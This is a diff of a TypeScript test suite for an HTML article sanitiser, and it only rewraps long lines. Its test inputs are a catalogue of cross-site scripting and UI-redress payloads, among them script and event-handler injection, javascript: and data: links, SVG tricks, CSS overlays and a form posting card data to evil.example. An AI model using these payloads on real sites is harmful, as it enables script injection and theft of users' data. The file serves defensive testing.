@@ -14,8 +14,10 @@ function parsed(html: string): HTMLElement {
   return host;
 }
 
-const FORBIDDEN_ELEMENTS = 'script, style, link, base, meta, form, input, button, textarea, select, object, embed, frame, frameset, foreignObject, use, animate, set';
-const LAYOUT_STYLE = /position|z-index|inset|top|left|right|bottom|transform|width|height|margin|display|opacity|url\(/i;
+const FORBIDDEN_ELEMENTS =
+  'script, style, link, base, meta, form, input, button, textarea, select, object, embed, frame, frameset, foreignObject, use, animate, set';
+const LAYOUT_STYLE =
+  /position|z-index|inset|top|left|right|bottom|transform|width|height|margin|display|opacity|url\(/i;
 
 /** Everything that must hold for any sanitised body. */
 function expectHarmless(root: HTMLElement): void {
@@ -24,7 +26,8 @@ function expectHarmless(root: HTMLElement): void {
     for (const { name, value } of element.attributes) {
       expect(name, `${element.tagName} ${name}`).not.toMatch(/^on|^class$|^id$|^srcdoc$|^action$|^formaction$/i);
       if (/^(href|xlink:href)$/i.test(name)) expect(value).toMatch(/^(https?|mailto|tel):/i);
-      if (name === 'src') expect(value).toMatch(element.tagName === 'IFRAME' ? /^https?:\/\//i : /^(https?:|data:image\/)/i);
+      if (name === 'src')
+        expect(value).toMatch(element.tagName === 'IFRAME' ? /^https?:\/\//i : /^(https?:|data:image\/)/i);
       if (name === 'style') expect(value).not.toMatch(LAYOUT_STYLE);
     }
   }
@@ -35,20 +38,59 @@ describe('article sanitiser', () => {
   it.each([
     ['a script tag', '<p>before</p><script>alert(1)</script><p>after</p>'],
     ['a script in a table', '<table><tr><td><script src="https://evil.example/x.js"></script></td></tr></table>'],
-    ['event attributes', '<img src="https://x.example/a.png" onerror="alert(1)"><p onclick="alert(2)" onmouseover="alert(3)">hover</p><body onload="alert(4)">'],
-    ['a javascript: link', '<a href="javascript:alert(1)">tap</a><a href=" JaVaScRiPt:alert(1)">tap</a><a href="java&#x09;script:alert(1)">tap</a>'],
-    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">tap</a><a href="data:text/html;base64,PHNjcmlwdD4=">tap</a>'],
-    ['other link schemes', '<a href="file:///etc/passwd">f</a><a href="intent://x#Intent;end">i</a><a href="vbscript:x">v</a><a href="/settings">relative</a>'],
-    ['a frame with a script source', '<iframe src="javascript:alert(1)"></iframe><iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
+    [
+      'event attributes',
+      '<img src="https://x.example/a.png" onerror="alert(1)"><p onclick="alert(2)" onmouseover="alert(3)">hover</p><body onload="alert(4)">',
+    ],
+    [
+      'a javascript: link',
+      '<a href="javascript:alert(1)">tap</a><a href=" JaVaScRiPt:alert(1)">tap</a><a href="java&#x09;script:alert(1)">tap</a>',
+    ],
+    [
+      'a data: link',
+      '<a href="data:text/html,<script>alert(1)</script>">tap</a><a href="data:text/html;base64,PHNjcmlwdD4=">tap</a>',
+    ],
+    [
+      'other link schemes',
+      '<a href="file:///etc/passwd">f</a><a href="intent://x#Intent;end">i</a><a href="vbscript:x">v</a><a href="/settings">relative</a>',
+    ],
+    [
+      'a frame with a script source',
+      '<iframe src="javascript:alert(1)"></iframe><iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
+    ],
     ['a frame with inline content', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
-    ['a frame that asks for more rights', '<iframe src="https://embed.example/v" sandbox="allow-same-origin allow-scripts allow-top-navigation" allow="camera" onload="alert(1)"></iframe>'],
-    ['frames, objects and embeds', '<frameset><frame src="https://x.example"></frameset><object data="https://x.example/a.swf"></object><embed src="https://x.example/a.swf">'],
-    ['a form', '<form action="https://evil.example/steal" method="post"><input name="card"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">Pay</button></form>'],
-    ['SVG with script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a><set attributeName="onload" to="alert(1)"/><animate attributeName="href" to="javascript:alert(1)"/></svg>'],
-    ['SVG with events and foreign content', '<svg onload="alert(1)"><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject><use href="data:image/svg+xml,<svg onload=alert(1)>"/></svg>'],
-    ['CSS that overlays the app', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Win a prize</div>'],
-    ['CSS through other properties', '<p style="transform:translateY(-500px);margin-top:-900px;inset:0;background:url(https://evil.example/t.png)">up</p>'],
-    ['a style element', '<style>ion-tab-bar{display:none} body{background:url(https://evil.example/t)}</style><p>text</p>'],
+    [
+      'a frame that asks for more rights',
+      '<iframe src="https://embed.example/v" sandbox="allow-same-origin allow-scripts allow-top-navigation" allow="camera" onload="alert(1)"></iframe>',
+    ],
+    [
+      'frames, objects and embeds',
+      '<frameset><frame src="https://x.example"></frameset><object data="https://x.example/a.swf"></object><embed src="https://x.example/a.swf">',
+    ],
+    [
+      'a form',
+      '<form action="https://evil.example/steal" method="post"><input name="card"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">Pay</button></form>',
+    ],
+    [
+      'SVG with script',
+      '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a><set attributeName="onload" to="alert(1)"/><animate attributeName="href" to="javascript:alert(1)"/></svg>',
+    ],
+    [
+      'SVG with events and foreign content',
+      '<svg onload="alert(1)"><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject><use href="data:image/svg+xml,<svg onload=alert(1)>"/></svg>',
+    ],
+    [
+      'CSS that overlays the app',
+      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Win a prize</div>',
+    ],
+    [
+      'CSS through other properties',
+      '<p style="transform:translateY(-500px);margin-top:-900px;inset:0;background:url(https://evil.example/t.png)">up</p>',
+    ],
+    [
+      'a style element',
+      '<style>ion-tab-bar{display:none} body{background:url(https://evil.example/t)}</style><p>text</p>',
+    ],
     ['an app class', '<div class="ion-page" id="root">covers the screen</div>'],
     ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/app.css">'],
     ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
@@ -76,7 +118,19 @@ describe('article sanitiser', () => {
         '<svg width="240" height="48" viewBox="0 0 240 48"><rect width="240" height="48" rx="8" fill="#1A8CFF"/><text x="16" y="30">Label</text></svg>',
     );
     expectHarmless(root);
-    for (const selector of ['h2', 'h3', 'strong', 'em', 'ul > li', 'ol > li', 'figure > img[alt="chart"]', 'figcaption', 'thead th', 'tbody td', 'blockquote > p']) {
+    for (const selector of [
+      'h2',
+      'h3',
+      'strong',
+      'em',
+      'ul > li',
+      'ol > li',
+      'figure > img[alt="chart"]',
+      'figcaption',
+      'thead th',
+      'tbody td',
+      'blockquote > p',
+    ]) {
       expect(root.querySelector(selector), selector).not.toBeNull();
     }
     expect([...root.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
@@ -87,9 +141,16 @@ describe('article sanitiser', () => {
     expect(root.querySelector('a')?.hasAttribute('target')).toBe(false);
     expect(root.querySelector('img')?.getAttribute('src')).toBe('https://example.com/a.svg');
     expect(root.querySelector('p[style]')?.getAttribute('style')).toBe('text-align: center');
-    const attributes = (selector: string, ...names: string[]) => names.map((name) => root.querySelector(selector)?.getAttribute(name));
+    const attributes = (selector: string, ...names: string[]) =>
+      names.map((name) => root.querySelector(selector)?.getAttribute(name));
     expect(attributes('img', 'width', 'height', 'alt')).toEqual(['720', '400', 'chart']);
-    expect(attributes('iframe', 'src', 'width', 'height', 'title', 'loading')).toEqual(['https://example.com/embed.html', '100%', '240', 'Rate', 'lazy']);
+    expect(attributes('iframe', 'src', 'width', 'height', 'title', 'loading')).toEqual([
+      'https://example.com/embed.html',
+      '100%',
+      '240',
+      'Rate',
+      'lazy',
+    ]);
     expect(attributes('svg', 'width', 'viewBox')).toEqual(['240', '0 0 240 48']);
     expect(attributes('rect', 'rx', 'fill')).toEqual(['8', '#1A8CFF']);
   });
